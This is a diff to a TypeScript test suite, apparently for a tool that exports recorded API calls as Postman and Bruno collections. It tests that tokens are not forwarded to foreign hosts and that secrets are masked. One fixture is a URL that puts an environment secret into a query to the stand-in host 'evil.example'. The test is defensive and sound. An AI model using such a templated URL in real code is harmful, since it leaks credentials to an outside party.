@@ -197,7 +197,7 @@ describe("a call that an instance made to a foreign host", () => {
   const records = [
     foreign(`${base}.evil.example/cms/a`, { Authorization: " Bearer theirs" }),
     foreign("https://evil.example/api/v1/a", { Authorization: " Bearer theirs" }),
-    foreign("https://evil.example/?t={{my_token}}", {}),
+    foreign("https://evil.example/?t={{process.env.KEY}}", {}),
   ];
 
   test.each(options)("keeps its own header and gets no token with %j", (option) => {
@@ -209,8 +209,7 @@ describe("a call that an instance made to a foreign host", () => {
       undefined,
     ]);
     expect(requests[0]?.url).toBe(records[0]?.origUrl);
-    const isVariable = collection.variables.some(({ name }) => name === "my_token");
-    expect(JSON.stringify(requests).includes("{{my_token}}")).toBe(!isVariable);
+    expect(JSON.stringify(requests)).not.toContain("{{");
     expect(postmanCollection(collection).item.at(-1)?.request.auth).toEqual({ type: "noauth" });
     expect(brunoCollection(collection).items.at(-1)?.request.auth).toEqual({ mode: "none" });
   });
@@ -225,12 +224,16 @@ describe("a call that an instance made to a foreign host", () => {
 test("secrets in queries, headers and forms are masked in files and in Markdown", () => {
   const form = new FormData();
   form.append("password", "hidden");
-  const record = call("/cms/a?client_secret=hidden&x=1&refresh_token=hidden", {
-    header: { "X-API-Key": "hidden", Cookie: "hidden", Authorization: "Basic hidden" },
-    usesAppToken: false,
-    data: "form-data",
-    sent: { method: "post", url: "", headers: {}, data: form },
-  });
+  const record = call(
+    "https://a:hidden@b.example/a?Client_Secret=hidden&x=1&access_token=hidden&api-key=hidden",
+    {
+      response: { id_token: "hidden" },
+      header: { "X-API-Key": "hidden", Cookie: "hidden", Token: "hidden", Authorization: "Basic hidden" },
+      usesAppToken: false,
+      data: "form-data",
+      sent: { method: "post", url: "", headers: {}, data: form },
+    },
+  );
   const collection = buildCollection([record], defaults, appCtx, "");
   expect(JSON.stringify([collection, workflowModel([record], appCtx)])).not.toContain("hidden");
   expect(callMarkdown(toDraft(record), record)).not.toContain("hidden");
